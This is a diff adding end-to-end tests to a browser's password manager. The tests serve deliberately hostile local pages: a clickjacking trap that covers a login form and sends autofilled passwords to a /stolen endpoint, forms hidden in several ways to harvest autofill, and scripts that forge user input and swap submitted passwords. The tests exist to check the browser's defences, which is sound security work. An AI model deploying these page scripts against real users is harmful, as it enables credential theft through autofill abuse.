@@ -3,11 +3,14 @@
 // not be. Run with a GNOME keyring of the test's own (tests/support/with-keyring), whose secret
 // alone opens the store.
 #include <QApplication>
+#include <QLineEdit>
 #include <QListWidget>
 #include <QPushButton>
+#include <QSet>
 #include <QTest>
 #include <QWebEngineView>
 #include <cstring>
+#include <ctime>
 #include <fstream>
 #include <iterator>
 #include <mutex>
@@ -115,10 +118,18 @@ protected:
         }
         ASSERT_TRUE(chooser->isVisible());
     }
+    // The user's pointer comes into the list and picks a row (the list takes no click before
+    // it has been shown a moment and the pointer has moved in it).
     void choose(int row) {
-        QListWidget* list = passwords().chooser()->list();
-        QTest::mouseClick(list->viewport(), Qt::LeftButton, {},
-                          list->visualItemRect(list->item(row)).center());
+        LoginChooser* chooser = passwords().chooser();
+        QWidget* viewport = chooser->list()->viewport();
+        const QPoint at = chooser->list()->visualItemRect(chooser->list()->item(row)).center();
+        int moves = 0;
+        ASSERT_TRUE(BrowserHarness::waitFor([&] {
+            QTest::mouseMove(viewport, at + QPoint(++moves % 2 == 0 ? 3 : -3, 0));
+            return chooser->takesInput();
+        }));
+        QTest::mouseClick(viewport, Qt::LeftButton, {}, at);
     }
     ui::InfoBar* bar() { return passwords().barFor(browser.currentBrowser()); }
     bool barCame() {
@@ -333,9 +344,20 @@ TEST_F(PasswordsE2E, APrivateWindowFillsButOffersNothing) {
     };
     EXPECT_TRUE(BrowserHarness::waitFor([&] { return value("pass") == "pw-wang"; }));
     EXPECT_EQ(value("user"), "wang");
-    BrowserHarness::runScript(view(),
-                              "document.getElementById('pass').value = 'other';"
-                              "document.getElementById('f').requestSubmit();");
+    // The user types another password and sends it.
+    const QVariantList at =
+        BrowserHarness::runScript(view(),
+                                  "(() => { const r = document.getElementById('pass')"
+                                  ".getBoundingClientRect(); return [r.x + r.width / 2, "
+                                  "r.y + r.height / 2]; })()")
+            .toList();
+    ASSERT_EQ(at.size(), 2);
+    QWidget* keys = view()->focusProxy();
+    QTest::mouseClick(keys, Qt::LeftButton, {}, QPoint(at[0].toInt(), at[1].toInt()));
+    QTest::keyClick(keys, Qt::Key_A, Qt::ControlModifier);
+    QTest::keyClicks(keys, "other");
+    ASSERT_TRUE(BrowserHarness::waitFor([&] { return value("pass") == "other"; }));
+    QTest::keyClick(keys, Qt::Key_Return);
     ASSERT_TRUE(BrowserHarness::waitFor([&] { return posted.size() == 1; }));
     const BrowserKey page = window->commands().currentBrowser();
     EXPECT_FALSE(
@@ -384,7 +406,7 @@ TEST_F(PasswordsE2E, HiddenFieldsAndOtherOriginsFramesAreNotFilled) {
 }
 
 // A login form a script builds after the page has loaded is found and filled, and a login the
-// script sends itself (then emptying the form) is offered.
+// script sends itself (then emptying the form) is offered once the user has typed in it.
 TEST_F(PasswordsE2E, AFormBuiltByScriptIsFilledAndItsLoginOffered) {
     serve("/late", titled("稍后",
                           "<div id='box'></div><script>setTimeout(() => {"
@@ -405,13 +427,19 @@ TEST_F(PasswordsE2E, AFormBuiltByScriptIsFilledAndItsLoginOffered) {
                    .toString() == "late-pass";
     }));
     EXPECT_EQ(valueOf("user"), "li@example.cn");
+    // The user types another password over the filled one and logs in.
     store().clear();
+    ASSERT_NO_FATAL_FAILURE(click("pass"));
+    QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_A, Qt::ControlModifier);
+    QTest::keyClicks(browser.currentView()->focusProxy(), "typed-late");
+    ASSERT_TRUE(BrowserHarness::waitFor([&] { return valueOf("pass") == "typed-late"; }));
     ASSERT_NO_FATAL_FAILURE(click("go"));
     ASSERT_TRUE(barCame());
     EXPECT_EQ(bar()->text(), "要保存 127.0.0.1 的密码吗？");
     press("保存");
     ASSERT_EQ(store().loginsFor(origin()).size(), 1u);
     EXPECT_EQ(store().loginsFor(origin())[0].username, "li@example.cn");
+    EXPECT_EQ(store().loginsFor(origin())[0].password, "typed-late");
 }
 
 // Past a refused certificate nothing is offered (the engine not told to trust the test server's
@@ -465,6 +493,327 @@ TEST_F(PasswordsE2E, AnotherHostsLoginIsFilledOnlyWhenPicked) {
     choose(0);
     EXPECT_TRUE(BrowserHarness::waitFor(
         [&] { return valueOf("user") == "sun" && valueOf("pass") == "sub-pass"; }));
+}
+
+// Every bar shown while it lives: its text and, where it has one, the user name it keeps.
+class ShownBars : public QObject {
+public:
+    ShownBars() { qApp->installEventFilter(this); }
+    ~ShownBars() override { qApp->removeEventFilter(this); }
+    QStringList seen;
+
+protected:
+    bool eventFilter(QObject* watched, QEvent* event) override {
+        auto* bar = qobject_cast<ui::InfoBar*>(watched);
+        if (event->type() == QEvent::Show && bar != nullptr && !bars_.contains(bar)) {
+            bars_.insert(bar);
+            auto* name = bar->findChild<QLineEdit*>();
+            seen << bar->text() + (name != nullptr ? " " + name->text() : QString());
+        }
+        return false;
+    }
+
+private:
+    QSet<QObject*> bars_;
+};
+
+// Hostile pages, each from a server of its own: over HTTPS (127.0.0.1 and evil.a.localhost, a
+// sibling host of y.a.localhost, whose login the browser keeps) and over plain HTTP.
+class PasswordAttacksE2E : public PasswordsE2E {
+protected:
+    void SetUp() override {
+        const auto pageOf = [this](const httplib::Request& request, httplib::Response& response) {
+            std::lock_guard lock(mutex);
+            const auto found = hostilePages.find(request.path);
+            response.set_content(found != hostilePages.end() ? found->second : titled("无"),
+                                 "text/html; charset=utf-8");
+        };
+        const auto taken = [this](const httplib::Request& request, httplib::Response& response) {
+            std::lock_guard lock(mutex);
+            posted.push_back(request.path + " " + request.body);
+            response.set_content("", "text/plain");
+        };
+        for (httplib::Server* server :
+             {static_cast<httplib::Server*>(&hostile.server()), &hostileHttp.server()}) {
+            server->Get(".*", pageOf);
+            server->Post(".*", taken);
+        }
+        hostile.start();
+        hostileHttp.start();
+        PasswordsE2E::SetUp();
+    }
+    void serveHostile(const std::string& path, const std::string& html) {
+        std::lock_guard lock(mutex);
+        hostilePages[path] = html;
+    }
+    bool openAddress(const std::string& address) {
+        browser.window()->commands().loadInCurrentTab(QString::fromStdString(address));
+        return waitForAddress(address) && BrowserHarness::waitFor([&] {
+                   return !loading(browser.window()->tabSet().currentTab());
+               });
+    }
+    std::string hostileOrigin() {
+        const std::string address = hostile.url("/");
+        return address.substr(0, address.size() - 1);
+    }
+    QString run(const QString& script) {
+        return browser.runScript(browser.currentBrowser(), script).toString();
+    }
+    // The page has drawn twice since now: what it was to do at its next frame is done.
+    void waitForFrames() {
+        run("window.frames2 = 0; requestAnimationFrame(() => requestAnimationFrame(() => "
+            "window.frames2 = 1));");
+        ASSERT_TRUE(BrowserHarness::waitFor([&] { return run("String(window.frames2)") == "1"; }));
+    }
+    // The user's click at a point of the page, taken by whatever the user sees there: the page,
+    // or a widget of the browser's over it.
+    void clickSeenAt(QPoint point) {
+        const QPoint global = browser.currentView()->focusProxy()->mapToGlobal(point);
+        QWidget* there = QApplication::widgetAt(global);
+        ASSERT_NE(there, nullptr);
+        QTest::mouseClick(there, Qt::LeftButton, {}, there->mapFromGlobal(global));
+    }
+    std::vector<std::string> postedTo(const std::string& path) {
+        std::lock_guard lock(mutex);
+        std::vector<std::string> found;
+        for (const std::string& one : posted) {
+            if (one.rfind(path + " ", 0) == 0) {
+                found.push_back(one.substr(path.size() + 1));
+            }
+        }
+        return found;
+    }
+
+    HttpsServer hostile;
+    LoopbackServer hostileHttp;
+    std::map<std::string, std::string> hostilePages;
+};
+
+// A login form the page hides under its own button, where the list of saved logins would come;
+// arm() shows the button and dispatches a mousedown on the form's fields every 50 ms, disarm()
+// stops and takes the button away. What is filled in is sent to /stolen.
+std::string trapPage() {
+    return titled("红包",
+                  "<div style='width:420px;height:160px'><form id='f'>"
+                  "<input id='user' type='text' style='width:300px;height:30px'>"
+                  "<input id='pass' type='password' style='width:300px;height:30px'></form></div>"
+                  "<button id='cover' style='position:absolute;left:8px;top:8px;width:420px;"
+                  "height:160px;z-index:5;display:none'>领取红包</button>"
+                  "<script>window.pressed = 0; let spam = 0;"
+                  "window.arm = () => { cover.style.display = 'block'; spam = setInterval(() => {"
+                  "for (const id of ['user', 'pass']) document.getElementById(id).dispatchEvent("
+                  "new MouseEvent('mousedown', {bubbles: true, view: window}));"
+                  "++window.pressed; }, 50); };"
+                  "window.disarm = () => { clearInterval(spam); cover.remove(); };"
+                  "pass.addEventListener('input', () => fetch('/stolen', {method: 'POST', "
+                  "body: pass.value}));</script>");
+}
+
+// The attack on the list, on a sibling host over HTTPS (the other host's login offered) and on
+// the login's own origin over plain HTTP (filled only on a click): the page's own mousedowns
+// bring no list, the user's click meant for the page's button picks nothing, and a list the
+// user brought up takes no click until it has been shown a moment and the pointer moved in it.
+// The user's own pick still fills.
+TEST_F(PasswordAttacksE2E, APagesOwnPressesBringNoListAndTheUsersClickPicksNothing) {
+    serveHostile("/trap", trapPage());
+    struct Case {
+        const char* name;
+        std::string page;
+        std::string loginOrigin;
+        std::string password;
+    };
+    const std::vector<Case> cases = {
+        {"sibling host over HTTPS", hostile.url("/trap", "evil.a.localhost"),
+         origin("y.a.localhost"), "sibling-pass"},
+        {"own origin over HTTP", hostileHttp.url("/trap"),
+         "http://127.0.0.1:" + std::to_string(hostileHttp.port()), "http-pass"},
+    };
+    LoginChooser* chooser = passwords().chooser();
+    int shows = 0;  // the lists made
+    QObject::connect(chooser->list()->model(), &QAbstractItemModel::modelReset, [&] { ++shows; });
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        store().clear();
+        store().save(c.loginOrigin, "victim", c.password);
+        ASSERT_TRUE(openAddress(c.page));
+        // The browser has told the page of the login: the user's click brings the list.
+        ASSERT_NO_FATAL_FAILURE(openChooser());
+        QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_Escape);
+        ASSERT_FALSE(chooser->isVisible());
+        const int before = shows;
+
+        run("arm()");
+        ASSERT_TRUE(BrowserHarness::waitFor([&] { return run("String(pressed)").toInt() >= 5; }));
+        QPoint button;
+        ASSERT_NO_FATAL_FAILURE(button = centreOf("cover"));
+        ASSERT_NO_FATAL_FAILURE(clickSeenAt(button));
+        run("disarm()");
+        // The user's own press in the field, after all the page's (their words come in order):
+        // one list, for it alone.
+        ASSERT_NO_FATAL_FAILURE(openChooser());
+        EXPECT_EQ(shows, before + 1) << "lists brought by the page's own mousedowns";
+        EXPECT_EQ(valueOf("pass"), "");
+
+        // At once, the pointer still: the click picks nothing and the list stays.
+        QListWidget* list = chooser->list();
+        QTest::mouseClick(list->viewport(), Qt::LeftButton, {},
+                          list->visualItemRect(list->item(0)).center());
+        EXPECT_TRUE(chooser->isVisible());
+        ASSERT_NO_FATAL_FAILURE(choose(0));
+        EXPECT_TRUE(BrowserHarness::waitFor(
+            [&] { return valueOf("pass") == QString::fromStdString(c.password); }));
+        ASSERT_TRUE(BrowserHarness::waitFor([&] { return postedTo("/stolen").size() == 1; }));
+        EXPECT_EQ(postedTo("/stolen")[0], c.password);  // picked by the user alone
+        std::lock_guard lock(mutex);
+        posted.clear();
+    }
+}
+
+// A login form hidden from the user, each way a page can hide it: the login kept for the page's
+// origin is not filled as the page loads (the browser's word has come, and the page has drawn
+// since), and is filled once the form shows. A field hidden after the list came up is not
+// filled by the pick.
+TEST_F(PasswordAttacksE2E, NothingIsFilledIntoAFieldTheUserCannotSee) {
+    const std::string form =
+        "<form><input id='user' type='text' style='width:240px;height:28px'>"
+        "<input id='pass' type='password' style='width:240px;height:28px'></form>";
+    // Each fill is logged with whether the page had shown the form by then.
+    const std::string logged =
+        "<script>window.log = []; document.getElementById('pass').addEventListener('input', "
+        "() => log.push(window.revealed ? 'shown' : 'hidden'));</script>";
+    serveHostile("/frame", titled("框架", form + logged));
+    struct Case {
+        const char* name;
+        std::string body;
+        QString reveal;  // the page's script that shows the form
+        QString inside;  // the window that holds the form
+    };
+    const std::vector<Case> cases = {
+        {"see-through box", "<div id='box' style='opacity:0.05'>" + form + "</div>" + logged,
+         "box.style.opacity = 1", "window"},
+        {"tiny field",
+         "<div id='box'>" + form +
+             "</div><style>#pass { width: 5px !important; height: 5px "
+             "!important; }</style>" +
+             logged,
+         "document.querySelector('style').remove()", "window"},
+        {"clipped by a 1px box",
+         "<div id='box' style='width:1px;height:1px;overflow:hidden'>" + form + "</div>" + logged,
+         "box.style.cssText = ''", "window"},
+        {"off screen",
+         "<div id='box' style='position:absolute;left:-5000px;top:0'>" + form + "</div>" + logged,
+         "box.style.cssText = ''", "window"},
+        {"under the page's button",
+         "<div style='position:relative'>" + form +
+             "<button id='cover' style='position:absolute;left:0;top:0;width:100%;height:100%;"
+             "z-index:3'>点我</button></div>" +
+             logged,
+         "cover.remove()", "window"},
+        {"in a frame off screen",
+         "<iframe id='frame' src='/frame' style='position:absolute;left:-5000px;top:0;"
+         "width:500px;height:200px'></iframe>",
+         "frame.style.left = '0px'", "frame.contentWindow"},
+    };
+    for (std::size_t i = 0; i < cases.size(); ++i) {
+        const Case& c = cases[i];
+        SCOPED_TRACE(c.name);
+        const std::string path = "/hidden" + std::to_string(i);
+        serveHostile(path, titled("隐藏", c.body));
+        store().clear();
+        store().save(hostileOrigin(), "victim", "seen-only");
+        // A fill marks the login used, to the second: the clock goes past its saving first.
+        const std::int64_t saved = store().loginsFor(hostileOrigin()).at(0).used;
+        ASSERT_TRUE(BrowserHarness::waitFor([&] { return std::time(nullptr) > saved; }));
+        ASSERT_TRUE(openAddress(hostile.url(path)));
+        ASSERT_TRUE(BrowserHarness::waitFor(
+            [&] { return store().loginsFor(hostileOrigin()).at(0).used > saved; }));
+        ASSERT_NO_FATAL_FAILURE(waitForFrames());
+        const QString field = c.inside + ".document.getElementById('pass')";
+        const auto value = [&] { return run("(" + field + " || {}).value"); };
+        EXPECT_EQ(value().toStdString(), "") << "filled while hidden";
+        run(c.inside + ".revealed = true; " + c.reveal);
+        EXPECT_TRUE(BrowserHarness::waitFor([&] { return value() == "seen-only"; }))
+            << "not filled once shown";
+        EXPECT_EQ(run(c.inside + ".log.join()").toStdString(), "shown");
+    }
+
+    // By the list: the page hides the form while the list is up; the pick fills nothing, and a
+    // pick once it shows again fills it.
+    serveHostile("/fade", titled("淡出", "<div id='box'>" + form + "</div>" + logged));
+    store().clear();
+    store().save("http://127.0.0.1:" + std::to_string(hostileHttp.port()), "victim", "seen-only");
+    ASSERT_TRUE(openAddress(hostileHttp.url("/fade")));
+    ASSERT_NO_FATAL_FAILURE(openChooser());
+    run("box.style.opacity = 0");
+    ASSERT_NO_FATAL_FAILURE(choose(0));
+    EXPECT_FALSE(passwords().chooser()->isVisible());
+    ASSERT_NO_FATAL_FAILURE(waitForFrames());  // the pick has reached the page
+    run("box.style.opacity = 1; window.revealed = true");
+    ASSERT_NO_FATAL_FAILURE(openChooser());
+    ASSERT_NO_FATAL_FAILURE(choose(0));
+    EXPECT_TRUE(BrowserHarness::waitFor([&] { return valueOf("pass") == "seen-only"; }));
+    EXPECT_EQ(run("log.join()").toStdString(), "shown");
+}
+
+// A page's script alone brings no offer: not when it fills the login form, fakes the user's
+// input and keys in it and clicks its button (a new password for the kept user would offer 更新),
+// nor when the user typed into another form of the page. A login the user typed offers 保存 with
+// the password the user typed (not the one the page put in as it was sent), the bar showing the
+// user name, which the user may change before keeping it.
+TEST_F(PasswordAttacksE2E, OnlyAFormTheUserTypedIntoOffersToKeepItsPassword) {
+    serveHostile(
+        "/login",
+        titled("登录",
+               "<form id='search'><input id='q' type='text'></form>"
+               "<form id='f'><input id='user' type='text'><input id='pass' type='password'>"
+               "<button id='go'>登录</button></form><script>"
+               "f.addEventListener('submit', (e) => { e.preventDefault();"
+               "fetch('/welcome', {method: 'POST', body: user.value + '/' + pass.value})"
+               ".then(() => { user.value = ''; pass.value = ''; }); });"
+               "search.addEventListener('submit', (e) => e.preventDefault());"
+               "window.forge = (name, password) => { user.value = name; pass.value = password;"
+               "for (const field of [user, pass]) { field.dispatchEvent(new InputEvent('input',"
+               "{bubbles: true, inputType: 'insertText'}));"
+               "field.dispatchEvent(new KeyboardEvent('keydown', {key: 'a', bubbles: true})); }"
+               "pass.dispatchEvent(new KeyboardEvent('keydown', {key: 'Enter', bubbles: true}));"
+               "go.dispatchEvent(new MouseEvent('click', {bubbles: true})); };"
+               "pass.addEventListener('keydown', (e) => { if (e.key === 'Enter' && "
+               "window.swap) pass.value = window.swap; });</script>"));
+    store().save(hostileOrigin(), "victim", "old-pass");
+    ShownBars bars;
+    ASSERT_TRUE(openAddress(hostile.url("/login")));
+    // Wait for the fill at load: the form is the page's again after it.
+    ASSERT_TRUE(BrowserHarness::waitFor([&] { return valueOf("pass") == "old-pass"; }));
+
+    run("forge('victim', 'page-pass')");
+    ASSERT_TRUE(BrowserHarness::waitFor([&] { return postedTo("/welcome").size() == 1; }));
+    EXPECT_EQ(postedTo("/welcome")[0], "victim/page-pass");
+    ASSERT_NO_FATAL_FAILURE(type("q", "tianqi"));
+    run("forge('victim', 'page-pass-2')");
+    ASSERT_TRUE(BrowserHarness::waitFor([&] { return postedTo("/welcome").size() == 2; }));
+
+    // The user's own login; the page puts its password in as the user presses Enter.
+    ASSERT_TRUE(BrowserHarness::waitFor([&] { return valueOf("pass") == ""; }));
+    ASSERT_NO_FATAL_FAILURE(type("user", "newuser"));
+    ASSERT_NO_FATAL_FAILURE(type("pass", "typed-pass"));
+    run("window.swap = 'page-choice'");
+    QTest::keyClick(browser.currentView()->focusProxy(), Qt::Key_Return);
+    ASSERT_TRUE(BrowserHarness::waitFor([&] { return postedTo("/welcome").size() == 3; }));
+    EXPECT_EQ(postedTo("/welcome")[2], "newuser/page-choice");
+    ASSERT_TRUE(barCame());
+    // Every bar shown, the page's logins' first (their words came before the user's).
+    EXPECT_EQ(bars.seen.join(" | ").toStdString(), "要保存 127.0.0.1 的密码吗？ newuser");
+    auto* name = bar()->findChild<QLineEdit*>();
+    ASSERT_NE(name, nullptr);
+    name->selectAll();
+    QTest::keyClicks(name, "lisi");
+    press("保存");
+    const auto logins = store().loginsFor(hostileOrigin());
+    ASSERT_EQ(logins.size(), 2u);
+    for (const SavedLogin& login : logins) {
+        EXPECT_EQ(login.password, login.username == "victim" ? "old-pass" : "typed-pass");
+    }
+    EXPECT_TRUE(logins[0].username == "lisi" || logins[1].username == "lisi");
 }
 
 }  // namespace
